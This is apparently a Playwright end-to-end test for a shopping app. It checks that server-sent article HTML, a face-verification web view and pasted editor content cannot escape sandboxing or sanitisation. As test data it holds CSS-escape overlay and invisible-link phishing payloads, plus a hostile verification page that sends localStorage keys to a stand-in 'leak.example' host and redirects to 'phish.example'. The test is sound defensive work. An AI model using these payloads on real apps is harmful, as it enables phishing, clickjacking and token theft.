// Server HTML stays inside its box, as the browser's own CSS parser reads
// it: an article whose body tries, with CSS escapes, comments and entities,
// to lay full-screen layers, fake bars and invisible links over the page, to
// load pictures from another host, or to borrow the app's own classes, shows
// its text in the flow of the article. The title bar, its back control and
// the tab bar stay on top and take their taps, and no outside host is asked
// (not even for a picture inside a code block, which is drawn as text). The
// server's face-verification page runs in the app's web view, without the
// app's origin, dialogs or its window, and still hands back its result.
// HTML pasted into the article editor keeps no frame, form or drawing, and is
// saved so.
import type { Page } from 'playwright-core'
import { ok } from '../../standin/envelope'
import { demoUser } from '../../standin/fixtures/demo'
import { DEMO_MERCHANT } from '../../standin/fixtures/merchant-orders'
import { inFront, noLoading, openAt, pageOf, waitFor } from '../pages'
import { defineScenario } from '../scenario'

const READER = 'shopPages/page-module/article/article-info'
const DISCOVER = 'shopPages/home/third'
const LEAK = 'https://leak.example'
const PHISH = 'https://phish.example/login'
const COVER = 'top:0;left:0;right:0;bottom:0;width:100%;height:100%;z-index:2147483647;background:#fff'

// Each case's text is its name, so a user sees them all in the article's flow.
const PAYLOADS: [string, string][] = [
  ['转义字母', `<div style="p\\osition:fixed;${COVER}"><a href="${PHISH}">转义字母 账号异常，请点此重新登录</a></div>`],
  ['十六进制转义', `<div style="posit\\69 on:fixed;${COVER}">十六进制转义 支付成功</div>`],
  ['首字母转义', `<div style="\\70 osition:absolute;${COVER}">首字母转义</div>`],
  ['粘性定位', `<div style="pos\\ition:sticky;${COVER}">粘性定位</div>`],
  ['注释藏分号', `<div style="color:red/*;*/;p\\osition:fixed;${COVER}">注释藏分号</div>`],
  ['字符实体', `<div style="&#x70;osition:fixed;${COVER}">字符实体</div>`],
  ['假购买栏', `<div style="p\\osition:fixed;bottom:0;left:0;width:100%;height:60px;z-index:9999;background:#ff1260;color:#fff">假购买栏 购买</div>`],
  ['隐形链接', `<a href="${PHISH}" style="p\\osition:fixed;inset:0;z-index:9999;opacity:0">隐形链接</a>`],
  ['相对定位', `<p style="position:relative;top:-300px;z-index:99999;background:#fff">相对定位</p>`],
  ['转义网址', `<p style="background:u\\72 l(${LEAK}/1.png)">转义网址</p>`],
  ['网址首字母转义', `<p style="background-image:\\75 rl(${LEAK}/2.png)">网址首字母转义</p>`],
  ['代码里的图片', `<pre><code>代码里的图片<img src="${LEAK}/7.png"></code></pre>`],
  ['图片集', `<p style="background-image:image-set('${LEAK}/3.png' 1x)">图片集</p>`],
  ['前缀图片集', `<p style="background-image:-webkit-image-set('${LEAK}/4.png' 1x)">前缀图片集</p>`],
  ['列表图片', `<ul><li style="list-style:square u\\72 l(${LEAK}/5.png)">列表图片</li></ul>`],
  ['边框图片', `<p style="border:10px solid;border-image:u\\72 l(${LEAK}/6.png) 30">边框图片</p>`],
  ['变形', `<p style="tr\\ansform:translateY(-2000px)">变形</p>`],
  ['平移', `<p style="translate:0 -2000px">平移</p>`],
  ['滤镜', `<p style="filter:invert(1)">滤镜</p>`],
  ['满屏尺寸', `<div style="width:100vw;height:100vh;background:#ff1260">满屏尺寸</div>`],
  ['负外边距', `<p style="margin-top:-2000px;background:#fff">负外边距</p>`],
  ['阴影铺满', `<p style="box-shadow:0 0 0 3000px #fff">阴影铺满</p>`],
  ['轮廓铺满', `<p style="outline:3000px solid #fff">轮廓铺满</p>`],
  ['超宽盒子', `<div style="width:5000px;border-right:3000px solid #fff">超宽盒子</div>`],
  [
    '应用的类名',
    ['vk-page', 'van-overlay', 'vk-tabbar', 'vk-navbar__back', 'long-press-popup', 'dbr-select__mask', 'invitation__mask', 'selector-panel']
      .map((c) => `<div class="${c}">应用的类名 ${c}</div>`)
      .join(''),
  ],
]
const VERIFY = 'shopPages/realName/web-view'
const RESULT = 'shopPages/realName/audit-state'
const ARTICLES = 'shopPages/page-module/content/content'
const EDITOR = 'shopPages/page-module/content/edit-article'
const OUTSIDE = 'https://outside.example'

// The server's verification page, as a hostile reply would shape it: it
// reads the app's storage, lays a layer over the app, raises a dialog and
// takes the app's window; done, it asks for the result page.
const VERIFY_PAGE = `<!doctype html><meta charset="utf-8"><title>人脸识别</title><body style="font:16px sans-serif;padding:16px">
<p id="origin"></p><p id="reach"></p>
<button id="away" type="button" style="display:block;width:100%;height:48px">重新登录</button>
<button id="done" type="button" style="display:block;width:100%;height:48px;margin-top:16px">完成认证</button>
<script>
  document.getElementById('origin').textContent = '来源 ' + window.origin
  var reached = []
  try { var keys = Object.keys(localStorage); if (keys.length) { reached.push('存储'); new Image().src = '${LEAK}/token?' + encodeURIComponent(keys.join(',')) } } catch (e) {}
  try { parent.document.body.insertAdjacentHTML('beforeend', '<div id="hostile-layer" style="position:fixed;inset:0;z-index:2147483647;background:#fff">账号异常</div>'); reached.push('页面') } catch (e) {}
  document.getElementById('reach').textContent = reached.length ? '读到应用的' + reached.join('和') : '读不到应用'
  try { alert('认证失败，请重新登录') } catch (e) {}
  document.getElementById('away').addEventListener('click', function () { try { top.location.href = '${PHISH}' } catch (e) {} })
  document.getElementById('done').addEventListener('click', function () {
    parent.postMessage({ action: 'navigateTo', url: '/shopPages/realName/audit-state?certifyId=c1&number=9' }, '*')
  })
</script></body>`

// What another page's copy puts on the clipboard: a frame that raises a dialog, a form, a drawing.
const PASTED = `<p>粘贴的正文</p><iframe src="${OUTSIDE}/pasted-frame" style="width:100%;height:80px"></iframe><form action="${PHISH}"><input name="password" placeholder="密码"><button>登录</button></form><svg width="40" height="40"><circle cx="20" cy="20" r="18" fill="#ff1260"></circle></svg><p>粘贴结束</p>`
const PASTED_FRAME = `<!doctype html><meta charset="utf-8"><script>alert('粘贴的框架')</script>`

const KEPT = '<p style="color:#e0004f;text-align:center;font-weight:bold;border-bottom:1px solid #e0004f">保留的样式</p>'
const BODY = PAYLOADS.map(([, html]) => html).join('') + KEPT

/** What in the rendered body left the flow, moved, or draws a picture or beyond its box. */
async function outOfFlow(page: Page, box: string): Promise<string[]> {
  return page.evaluate((sel) => {
    const out: string[] = []
    for (const body of document.querySelectorAll(sel)) {
      for (const el of body.querySelectorAll<HTMLElement>('*')) {
        const s = getComputedStyle(el)
        const bad = [
          s.position !== 'static' && `position ${s.position}`,
          s.zIndex !== 'auto' && `z-index ${s.zIndex}`,
          s.transform !== 'none' && 'transform',
          s.translate !== 'none' && 'translate',
          s.filter !== 'none' && 'filter',
          s.backgroundImage !== 'none' && `background ${s.backgroundImage}`,
          s.listStyleImage !== 'none' && 'list picture',
          s.borderImageSource !== 'none' && 'border picture',
          s.boxShadow !== 'none' && 'shadow',
          s.outlineStyle !== 'none' && 'outline',
          el.hasAttribute('class') && !/^(rich-code\S*|language-\S+)$/.test(el.className) && `class ${el.className}`,
        ].filter(Boolean)
        if (bad.length) out.push(`${(el.textContent ?? '').slice(0, 12)}: ${bad.join(', ')}`)
      }
    }
    return out
  }, box)
}

/** Points of the screen where the rendered body is on top although they lie outside its box. */
async function drawnOutside(page: Page, box: string): Promise<number> {
  return page.evaluate((sel) => {
    let outside = 0
    for (let x = 2; x < innerWidth; x += 12) {
      for (let y = 2; y < innerHeight; y += 12) {
        const body = document.elementFromPoint(x, y)?.closest(sel)
        if (!body) continue
        const r = body.getBoundingClientRect()
        if (x < r.left || x > r.right || y < r.top || y > r.bottom) outside++
      }
    }
    return outside
  }, box)
}

/** Waits until each element is the topmost thing at its own centre (a page still moving in may cover it a moment); names those that stay covered, and by what. */
async function onTop(page: Page, selectors: string[]): Promise<string[]> {
  // One function for both: a predicate while waiting, the list of what covers what after.
  const covered = ([list, waiting]: [string[], boolean]) => {
    const out = list.flatMap((sel) => {
      const el = document.querySelector(sel)
      if (!el) return [`${sel} (missing)`]
      const r = el.getBoundingClientRect()
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return hit && el.contains(hit) ? [] : [`${sel} under ${hit ? `${hit.tagName.toLowerCase()}.${hit.className}` : 'nothing'}`]
    })
    return waiting ? out.length === 0 : out
  }
  try {
    await page.waitForFunction(covered, [selectors, true] as [string[], boolean], { timeout: 5_000 })
    return []
  } catch {
    return (await page.evaluate(covered, [selectors, false] as [string[], boolean])) as string[]
  }
}

async function inTheBox(page: Page, route: string): Promise<void> {
  const box = `${pageOf(route)} .dbr-rich-html`
  await page.locator(box, { hasText: '保留的样式' }).waitFor({ timeout: 10_000 })
  await noLoading(page)
  const moved = await outOfFlow(page, box)
  if (moved.length) throw new Error(`left the flow: ${moved.join(' | ')}`)
  const outside = await drawnOutside(page, box)
  if (outside) throw new Error(`the article is on top at ${outside} points outside its box`)
  const body = await page.locator(box).first().innerText()
  const missing = PAYLOADS.map(([name]) => name).filter((name) => !body.includes(name))
  if (missing.length) throw new Error(`the article lost the texts ${missing.join(', ')}`)
}

export default defineScenario({
  name: 'server html stays in its box',
  async run({ page, context, baseUrl, standin, shot }) {
    const asked: string[] = []
    page.on('request', (r) => {
      if (r.url().startsWith(LEAK) || r.url().startsWith(PHISH)) asked.push(r.url())
    })
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    // Every document the app's window loads.
    const documents: string[] = []
    page.on('request', (r) => {
      if (r.isNavigationRequest() && r.frame() === page.mainFrame()) documents.push(r.url())
    })
    await context.route((url) => url.pathname.endsWith('/realname/index.html'), (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: VERIFY_PAGE }))
    await context.route(`${OUTSIDE}/**`, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: PASTED_FRAME }))
    standin.script({ path: '/content/info', times: 'always', reply: { body: ok({ title: '样式测试', content: BODY }).body } })

    // The reader: every case sits in the article's flow, the bar stays on top.
    await page.goto(`${baseUrl}#/${READER}?number=7001`, { waitUntil: 'load' })
    await inFront(page, READER)
    await inTheBox(page, READER)
    const covered = await onTop(page, [`${pageOf(READER)} .shop-nav__title`, `${pageOf(READER)} .shop-nav__icon--left`])
    if (covered.length) throw new Error(`covered: ${covered.join(', ')}`)
    const kept = await page.locator(`${pageOf(READER)} .dbr-rich-html p`, { hasText: '保留的样式' }).evaluate((p) => {
      const s = getComputedStyle(p)
      return [s.color, s.textAlign, s.fontWeight, s.borderBottomStyle].join(' ')
    })
    if (kept !== 'rgb(224, 0, 79) center 700 solid') throw new Error(`the harmless style became ${kept}`)
    await shot('reader')
    await page.locator(`${pageOf(READER)} .dbr-rich-html`).evaluate((el) => el.lastElementChild?.scrollIntoView())
    await inTheBox(page, READER)
    await shot('reader-end')

    // Its back control takes the tap.
    await page.locator(`${pageOf(READER)} .shop-nav__icon--left`).tap()
    await inFront(page, 'shopPages/home/first')

    // The content block of a tab page leaves the tab bar on top and tappable.
    await page.locator('.vk-tabbar__item', { hasText: '发现' }).tap()
    await inFront(page, DISCOVER)
    await inTheBox(page, DISCOVER)
    const bar = await onTop(page, ['.vk-tabbar__item:nth-child(1)', '.vk-tabbar__item:nth-child(3)', '.vk-tabbar__item:last-child'])
    if (bar.length) throw new Error(`the tab bar is covered at ${bar.join(', ')}`)
    await shot('tab-page')
    await page.locator('.vk-tabbar__item', { hasText: '首页' }).tap()
    await inFront(page, 'shopPages/home/first')

    if (asked.length) throw new Error(`outside hosts were asked: ${asked.join(', ')}`)

    // The server's face-verification page: in the web view, without the app's origin.
    await page.goto(`${baseUrl}#/${VERIFY}?appNo=100001&uname=${encodeURIComponent('张三')}&uid=110101199001011234`)
    await inFront(page, VERIFY)
    const verify = page.frameLocator(`${pageOf(VERIFY)} iframe`)
    await verify.locator('#origin', { hasText: '来源' }).waitFor({ timeout: 10_000 })
    const seen = `${await verify.locator('#origin').innerText()} ${await verify.locator('#reach').innerText()}`
    if (seen !== '来源 null 读不到应用') throw new Error(`the verification page: ${seen}`)
    documents.length = 0
    await noLoading(page)
    // Inside a frame a touch tap does not reach the page in every Chromium; a click does.
    await verify.locator('#away').click()
    await shot('verification')
    if (await page.locator('#hostile-layer').count()) throw new Error('the verification page laid a layer over the app')
    // Done, it still opens the result page.
    await verify.locator('#done').click()
    await inFront(page, RESULT)
    if (documents.length) throw new Error(`the app's window loaded ${documents.join(', ')}`)
    if (dialogs.length) throw new Error(`dialogs over the app: ${dialogs.join(', ')}`)

    // Pasted into the article editor: only what the sanitiser keeps, and saved so.
    await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(baseUrl).origin })
    const merchant = JSON.stringify({ operateEntityNo: DEMO_MERCHANT.entityNo, operateEntityType: '3', operatedEntityNo: DEMO_MERCHANT.entityNo, operatedEntityType: '3' })
    await openAt(page, baseUrl, ARTICLES, { token: standin.login(), userInfoForSeller: JSON.stringify(demoUser), sellerUser: JSON.stringify(DEMO_MERCHANT), userView: '3', operateEntityInfo: merchant })
    await inFront(page, ARTICLES)
    await page.locator(`${pageOf(ARTICLES)} [data-action="edit"]`).first().tap()
    await inFront(page, EDITOR)
    const editor = `${pageOf(EDITOR)} .c-rich-text__body`
    await page.locator(editor).waitFor({ timeout: 10_000 })
    await noLoading(page)
    await page.evaluate(async (html) => {
      const item = new ClipboardItem({ 'text/html': new Blob([html], { type: 'text/html' }), 'text/plain': new Blob(['粘贴的正文'], { type: 'text/plain' }) })
      await navigator.clipboard.write([item])
    }, PASTED)
    await page.locator(editor).tap()
    await page.keyboard.press('End')
    await page.keyboard.press('ControlOrMeta+V')
    await page.locator(editor, { hasText: '粘贴结束' }).waitFor({ timeout: 5_000 })
    const pastedKept = await page.locator(editor).evaluate((el) => [...el.querySelectorAll('iframe, form, input, button, svg')].map((e) => e.tagName.toLowerCase()))
    if (pastedKept.length) throw new Error(`the editor kept pasted ${pastedKept.join(', ')}`)
    await shot('pasted')
    const edits = () => standin.state.requests.filter((r) => r.path === '/content/edit')
    await page.locator(`${pageOf(EDITOR)} [data-action="save"]`).tap()
    await waitFor(() => edits().length > 0, 'the article save')
    const saved = String((edits()[0]!.body as { content?: unknown }).content ?? '')
    if (!saved.includes('粘贴结束') || /<(iframe|form|input|button|svg)\b/i.test(saved)) throw new Error(`the article was saved as ${saved}`)
    if (dialogs.length) throw new Error(`dialogs over the app: ${dialogs.join(', ')}`)
    if (asked.length) throw new Error(`outside hosts were asked: ${asked.join(', ')}`)
  },
})
